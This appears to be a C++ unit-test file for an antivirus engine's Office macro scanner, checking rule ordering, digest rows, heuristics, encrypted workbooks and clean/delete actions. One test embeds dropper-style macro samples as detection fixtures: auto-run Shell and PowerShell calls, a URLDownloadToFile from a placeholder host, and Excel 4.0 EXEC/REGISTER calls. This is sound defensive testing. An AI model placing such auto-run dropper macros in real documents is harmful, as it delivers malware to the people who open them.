@@ -1,0 +1,303 @@
+// Compound documents through the exported calls: the OLE2 scanner's order
+// of decisions, its detectors, the default rules, real documents, and the
+// actions of mode 1. sigtool --vba and python3-olefile confirm what each
+// built document holds.
+#include <gtest/gtest.h>
+
+#include <cstdlib>
+
+#include "ext_scan_clean/ext_scan_clean.h"
+#include "olefile/olefile.h"
+#include "quillcore.h"
+#include "tests/biff_builder.h"
+#include "tests/cfb_builder.h"
+#include "tests/testing.h"
+#include "tests/vba_builder.h"
+
+namespace sifter {
+namespace {
+
+using common::Bytes;
+using testing::CfbNode;
+using testing::ShellQuote;
+using testing::TempDir;
+
+std::string answer(int status, const std::string& name, int action = 0, int clean = 0) {
+  return "{\"Success\":1,\"WBGStatus\":" + std::to_string(status) + ",\"VirusName\":\"" + name +
+         "\",\"DoAction\":" + std::to_string(action) + ",\"CleanState\":" + std::to_string(clean) +
+         ",\"Message\":\"Success\"}";
+}
+const std::string kClean = answer(0, "");
+
+// Word document: a WordDocument stream (a Word 97 one unless given) and,
+// when sources are given, a VBA project in Macros.
+Bytes wordDoc(const std::vector<std::pair<std::string, std::string>>& sources, Bytes wordStream = {}) {
+  if (wordStream.empty()) {
+    wordStream.assign(4608, 0);
+    common::PutLE16(wordStream.data(), 0xA5EC);
+  }
+  std::vector<CfbNode> root = {CfbNode::Stream("WordDocument", wordStream)};
+  if (!sources.empty()) root.push_back(CfbNode::Storage("Macros", testing::SimpleVbaProject(sources)));
+  return testing::BuildCfb(CfbNode::Storage("Root Entry", root));
+}
+
+Bytes excelDoc(const Bytes& workbook, const std::vector<std::pair<std::string, std::string>>& sources = {},
+               bool breakDir = false) {
+  std::vector<CfbNode> root = {CfbNode::Stream("Workbook", workbook)};
+  if (!sources.empty()) {
+    std::vector<CfbNode> project = testing::SimpleVbaProject(sources);
+    if (breakDir) project[0].children[0].data.assign(40, 0xEE);  // the dir stream
+    root.push_back(CfbNode::Storage("_VBA_PROJECT_CUR", project));
+  }
+  return testing::BuildCfb(CfbNode::Storage("Root Entry", root));
+}
+
+Bytes word6Doc(uint32_t a, uint32_t b) {
+  Bytes s(2048, 0);
+  common::PutLE16(s.data(), 0xA5DC);
+  common::PutLE32(s.data() + 280, a);
+  common::PutLE32(s.data() + 284, b);
+  return testing::BuildCfb(CfbNode::Storage("Root Entry", {CfbNode::Stream("WordDocument", s)}));
+}
+
+std::string sub(const std::string& name, const std::string& body) {
+  return "Attribute VB_Name = \"Module1\"\r\nSub " + name + "()\r\n" + body + "\r\nEnd Sub\r\n";
+}
+
+// The merged code the scanner sees for a document built here.
+std::string mergedCode(Bytes file) {
+  auto ole = olefile::NewOLEFile(std::span<uint8_t>(file), nullptr, int64_t(file.size()), true);
+  EXPECT_TRUE(ole.ok());
+  for (const auto& [path, project] : ole->VBAMacrosMap) return olefile::MergeMacrosCode(project.VBAModules);
+  return std::string();
+}
+
+std::string sha256(const std::string& text) {
+  TempDir d;
+  testing::WriteFile(d / "t", text);
+  std::string out;
+  testing::Run("sha256sum " + ShellQuote(d / "t"), &out);
+  return out.substr(0, 64);
+}
+
+// What sigtool --vba prints of a document's macros.
+std::string sigtool(const std::string& path) {
+  std::string out;
+  testing::Run("cd /tmp && sigtool --vba=" + ShellQuote(path) + " 2>&1", &out);
+  return out;
+}
+
+class Ole2Scan : public ::testing::Test {
+ protected:
+  void SetUp() override { UseRules(testing::BinaryDir() + "/test-rules/ole2_decisions.db", ""); }
+  void UseRules(const std::string& ole2db, const std::string& ini) {
+    testing::MakeDirs(dir_ / "vdb");
+    testing::WriteFile(dir_ / "vdb/vdb.ver", std::string("1"));
+    std::remove((dir_ / "vdb/ole2.db").c_str());
+    if (!ole2db.empty()) testing::CopyFile(ole2db, dir_ / "vdb/ole2.db");
+    testing::CopyFile(testing::BinaryDir() + "/test-rules/verdicts.db", dir_ / "vdb/rtf.db");
+    testing::WriteFile(dir_ / "quillcore.ini", ini);
+    testing::ChangeDir in(dir_.path());
+    testing::CaptureOutput quiet;
+    free(InitEngine());
+  }
+  void ContentRow(const std::string& digest, int status, const std::string& name) {
+    std::string stmt =
+        "CREATE TABLE IF NOT EXISTS hashsign (id INTEGER PRIMARY KEY AUTOINCREMENT, hash_value VARCHAR(64), "
+        "file_type VARCHAR(64), wbgstatus integer DEFAULT 0, action integer DEFAULT 0, virusname VARCHAR(64), "
+        "comment VARCHAR(255), update_time timestamp DEFAULT CURRENT_TIMESTAMP, created_time timestamp DEFAULT "
+        "CURRENT_TIMESTAMP); INSERT INTO hashsign (hash_value, file_type, wbgstatus, action, virusname, comment) "
+        "VALUES ('" + digest + "','ole2'," + std::to_string(status) + ",1,'" + name + "','');";
+    ASSERT_EQ(testing::Run("sqlite3 " + ShellQuote(dir_ / "vdb/hashsign.dat") + " " + ShellQuote(stmt)), 0);
+  }
+  std::string Scan(const std::string& name, const Bytes& bytes, int mode = 0) {
+    testing::WriteFile(docs_ / name, bytes);
+    return ScanPath(docs_ / name, mode);
+  }
+  std::string ScanPath(const std::string& path, int mode = 0) {
+    testing::ChangeDir in(dir_.path());
+    testing::CaptureOutput quiet;
+    char* a = ProcessFile(path.c_str(), mode);
+    std::string s = a;
+    free(a);
+    return s;
+  }
+  TempDir dir_, docs_;
+};
+
+// Code of exactly n merged bytes that names an auto-run procedure.
+std::pair<Bytes, std::string> autoRunCodeOf(size_t n) {
+  for (size_t pad = 0; pad < 200; ++pad) {
+    Bytes doc = wordDoc({{"Module1", sub("AutoOpen", "x = \"" + std::string(pad, 'p') + "\"")}});
+    std::string code = mergedCode(doc);
+    if (code.size() == n) return {doc, code};
+  }
+  ADD_FAILURE() << "no padding gives " << n << " bytes";
+  return {};
+}
+
+TEST_F(Ole2Scan, OrderOfDecisions) {
+  const Bytes black = wordDoc({{"Module1", sub("Main", "' QUILLON-BLACK-CODE\r\nx = 1")}});
+  const Bytes grayAutoRun = wordDoc({{"Module1", sub("AutoOpen", "' QUILLON-GRAY-CODE and more words here")}});
+  const Bytes unknown = wordDoc({{"Module1", sub("Main", "MsgBox \"known only by its digest\"")}});
+  const Bytes brokenFill = wordDoc({{"Module1", sub("AutoOpen", "' QUILLON-NO-NAME and more words here")}});
+  auto [code51, text51] = autoRunCodeOf(51);
+  auto [code50, text50] = autoRunCodeOf(50);
+
+  // The built documents hold what the rows say: sigtool reads their macros.
+  testing::WriteFile(docs_ / "black.doc", black);
+  // sigtool prints sources lower-cased.
+  EXPECT_NE(sigtool(docs_ / "black.doc").find("quillon-black-code"), std::string::npos);
+  testing::WriteFile(docs_ / "auto51.doc", code51);
+  EXPECT_NE(common::ToLower(sigtool(docs_ / "auto51.doc")).find("sub autoopen()"), std::string::npos);
+
+  EXPECT_EQ(Scan("a.doc", black), answer(2, "Test.Black.Code"));
+  EXPECT_EQ(Scan("b.doc", grayAutoRun), answer(1, "")) << "a gray rule: no detector runs";
+  EXPECT_EQ(Scan("c.doc", brokenFill), kClean) << "a failed fill makes the file clean";
+
+  UseRules(testing::BinaryDir() + "/test-rules/ole2_decisions.db", "[general]\nEnableHeuristic=1\n");
+  EXPECT_EQ(Scan("d.doc", code51), answer(2, ext_scan_clean::HeuristicVirusName()));
+  EXPECT_EQ(Scan("e.doc", code50), kClean) << "50 bytes never reach the heuristic";
+  EXPECT_EQ(Scan("f.doc", grayAutoRun), answer(1, ""));
+  EXPECT_EQ(Scan("g.doc", brokenFill), kClean);
+  UseRules(testing::BinaryDir() + "/test-rules/ole2_decisions.db", "[general]\nEnableHeuristic=0\n");
+  EXPECT_EQ(Scan("h.doc", code51), kClean) << "heuristic off";
+
+  // Rows of the content digest database.
+  ContentRow(sha256(mergedCode(black)), 0, "White.Row");
+  EXPECT_EQ(Scan("i.doc", black), kClean) << "a white row beats the rule";
+  ContentRow(sha256(mergedCode(unknown)), 2, "Black.Row");
+  EXPECT_EQ(Scan("j.doc", unknown), answer(2, "Black.Row"));
+  ContentRow(sha256(mergedCode(grayAutoRun)), 2, "Row.Below.Rule");
+  EXPECT_EQ(Scan("k.doc", grayAutoRun), answer(1, "")) << "a black row comes after a rule";
+
+  // No "ole2" rule set: every compound file is clean.
+  UseRules("", "[general]\nEnableHeuristic=1\n");
+  EXPECT_EQ(Scan("l.doc", black), kClean);
+  EXPECT_EQ(Scan("m.doc", word6Doc(1, 1)), kClean);
+}
+
+TEST_F(Ole2Scan, WorkbookStreamsAndMacroSheets) {
+  using namespace testing::biff;
+  Bytes xlm = MacroWorkbook({formulaTokens(callWithText(0x6E, "QUILLON-XLM-MARK"))});
+  EXPECT_EQ(Scan("a.xls", excelDoc(xlm)), answer(2, "Test.Macro.Sheet"));
+  // The same stream bytes, but no sheet declared as a macro sheet: not matched.
+  Bytes plainSheets = MacroWorkbook({formulaTokens(callWithText(0x6E, "QUILLON-XLM-MARK"))}, 0);
+  EXPECT_EQ(Scan("b.xls", excelDoc(plainSheets)), kClean);
+  // VBA code that matched: the stream is not looked at.
+  EXPECT_EQ(Scan("c.xls", excelDoc(xlm, {{"Module1", sub("Main", "' QUILLON-GRAY-CODE")}})),
+            answer(1, ""));
+  // A broken VBA project does not keep the stream from being tested.
+  EXPECT_EQ(Scan("d.xls", excelDoc(xlm, {{"Module1", sub("Main", "' QUILLON-GRAY-CODE")}}, true)),
+            answer(2, "Test.Macro.Sheet"));
+  // olefile reads the macro sheet's declaration from the built file.
+  testing::WriteFile(docs_ / "a.xls", excelDoc(xlm));
+  std::string out;
+  testing::Run(testing::Python() +
+                   " -c \"import olefile,struct,sys; d=olefile.OleFileIO(sys.argv[1]).openstream('Workbook').read();"
+                   " p=0; t=[]\nwhile p+4<=len(d):\n n,s=struct.unpack_from('<HH',d,p)\n"
+                   " if n==0x85: t.append(d[p+9])\n p+=4+s\nprint(t)\" " +
+                   ShellQuote(docs_ / "a.xls"),
+               &out);
+  EXPECT_EQ(out, "[1, 0]\n");
+}
+
+TEST_F(Ole2Scan, Word6And7Documents) {
+  EXPECT_EQ(Scan("a.doc", word6Doc(5, 6)), answer(2, "MSWord.Unknown.w97.A"));
+  EXPECT_EQ(Scan("b.doc", word6Doc(5, 0)), kClean);
+  // Fixed: the marker is cleared and the document re-scans clean.
+  EXPECT_EQ(Scan("c.doc", word6Doc(5, 6), 1), answer(2, "MSWord.Unknown.w97.A", 2, 1));
+  EXPECT_EQ(ScanPath(docs_ / "c.doc"), kClean);
+  std::string out;
+  testing::Run(testing::Python() + " -c \"import olefile,sys; print(olefile.OleFileIO(sys.argv[1]).openstream('WordDocument').read()[280:288].hex())\" " +
+                   ShellQuote(docs_ / "c.doc"),
+               &out);
+  EXPECT_EQ(out, "0000000000000000\n");
+}
+
+TEST_F(Ole2Scan, EncryptedWorkbooksWithTheDefaultPassword) {
+  std::string fixtures = testing::BinaryDir() + "/fixtures/scan_ole2";
+  ASSERT_EQ(testing::Run(testing::Python() + " " + ShellQuote(testing::SourcePath("sifter/office_crypto/make_fixtures.py")) +
+                         " --workbooks " + ShellQuote(fixtures)),
+            0);
+  const std::string name = ext_scan_clean::DefaultPasswordVirusName();
+  EXPECT_EQ(ScanPath(fixtures + "/wb_macrosheet.cfb"), answer(2, name));
+  EXPECT_EQ(ScanPath(fixtures + "/wb_plain.cfb"), kClean);
+  EXPECT_EQ(ScanPath(fixtures + "/wb_macrosheet_user_password.cfb"), kClean);
+  EXPECT_EQ(ScanPath(testing::SourcePath("sifter/office_crypto/testdata/autostart-encrypt-standardpassword.xlsm")),
+            answer(2, name));
+  // Its action is delete.
+  testing::CopyFile(fixtures + "/wb_vba.cfb", docs_ / "fix.xlsx");
+  EXPECT_EQ(ScanPath(docs_ / "fix.xlsx", 1), answer(2, name, 1, 1));
+  EXPECT_FALSE(testing::Exists(docs_ / "fix.xlsx"));
+}
+
+TEST_F(Ole2Scan, RuleActionsInModeOne) {
+  EXPECT_EQ(Scan("del.doc", wordDoc({{"Module1", sub("Main", "' QUILLON-BLACK-CODE")}}), 1),
+            answer(2, "Test.Black.Code", 1, 1));
+  EXPECT_FALSE(testing::Exists(docs_ / "del.doc"));
+}
+
+// The shipped default rules on documents an attacker would send, and on
+// harmless ones written by Office, LibreOffice and ClamAV's test set.
+class DefaultOle2Rules : public Ole2Scan {
+ protected:
+  void SetUp() override { UseRules(testing::DistDir() + "/vdb/ole2.db", "[general]\nEnableHeuristic=1\n"); }
+};
+
+TEST_F(DefaultOle2Rules, Droppers) {
+  using namespace testing::biff;
+  struct Case {
+    const char* what;
+    Bytes doc;
+    std::string name;
+  } cases[] = {
+      {"Word: AutoOpen runs a shell", wordDoc({{"NewMacros", sub("AutoOpen", "Shell \"cmd.exe /c calc\", vbHide")}}),
+       "Macro.Word.AutoRunDropper"},
+      {"Word: Document_Open downloads",
+       wordDoc({{"ThisDocument", "Private Sub Document_Open()\r\n  URLDownloadToFile 0, \"http://x/a.exe\", \"a.exe\", 0, 0\r\nEnd Sub\r\n"}}),
+       "Macro.Word.AutoRunDropper"},
+      {"Excel: Workbook_Open starts a process",
+       excelDoc(MacroWorkbook({}, 0), {{"ThisWorkbook", "Private Sub Workbook_Open()\r\n  CreateObject(\"WScript.Shell\").Run \"powershell -enc AAA\"\r\nEnd Sub\r\n"}}),
+       "Macro.Excel.AutoRunDropper"},
+      {"Excel 4.0: EXEC from a macro sheet", excelDoc(MacroWorkbook({formulaTokens(callWithText(0x6E, "cmd /c calc.exe"))})),
+       "Macro.Excel4.ExecCall"},
+      {"Excel 4.0: REGISTER", excelDoc(MacroWorkbook({formulaTokens(callWithText(0x95, "Kernel32"))})),
+       "Macro.Excel4.ExecCall"},
+      {"Word: a harmless macro", wordDoc({{"Module1", sub("FormatTable", "Selection.Tables(1).Style = \"Grid\"")}}), ""},
+      {"Excel 4.0: only ALERT", excelDoc(MacroWorkbook({formulaTokens(callWithText(0x76, "hello"))})), ""},
+  };
+  int n = 0;
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.what);
+    std::string file = "d" + std::to_string(n++) + ".doc";
+    EXPECT_EQ(Scan(file, c.doc), c.name.empty() ? kClean : answer(2, c.name));
+  }
+}
+
+TEST_F(DefaultOle2Rules, RealDocumentsAreClean) {
+  std::vector<std::string> files = {
+      testing::SourcePath("sifter/excel/testdata/excel4_sample_macro.xls"),
+      testing::SourcePath("sifter/olefile/testdata/autostart-encrypt-standardpassword.xls"),
+  };
+  for (const char* clam : {"/usr/share/clamav-testfiles/clam.ole.doc", "/usr/share/clamav-testfiles/clam.ppt"})
+    if (testing::Exists(clam)) files.push_back(clam);
+  if (testing::HaveCommand("soffice")) {
+    testing::WriteFile(docs_ / "note.txt", std::string("A harmless note.\n"));
+    testing::WriteFile(docs_ / "table.csv", std::string("a,b\n1,2\n"));
+    std::string home = "HOME=" + ShellQuote(docs_.path());
+    testing::CopyFile(testing::SourcePath("sifter/ooxmlZip/testdata/libreoffice.pptx"), docs_ / "slides.pptx");
+    testing::Run("cd " + ShellQuote(docs_.path()) + " && " + home +
+                 " timeout 120 soffice --headless --convert-to doc note.txt >/dev/null 2>&1; " + home +
+                 " timeout 120 soffice --headless --convert-to xls table.csv >/dev/null 2>&1; " + home +
+                 " timeout 120 soffice --headless --convert-to ppt slides.pptx >/dev/null 2>&1");
+    for (const char* made : {"note.doc", "table.xls", "slides.ppt"}) {
+      EXPECT_TRUE(testing::Exists(docs_ / made)) << made;
+      files.push_back(docs_ / made);
+    }
+  }
+  for (const std::string& f : files) EXPECT_EQ(ScanPath(f), kClean) << f;
+}
+
+}  // namespace
+}  // namespace sifter
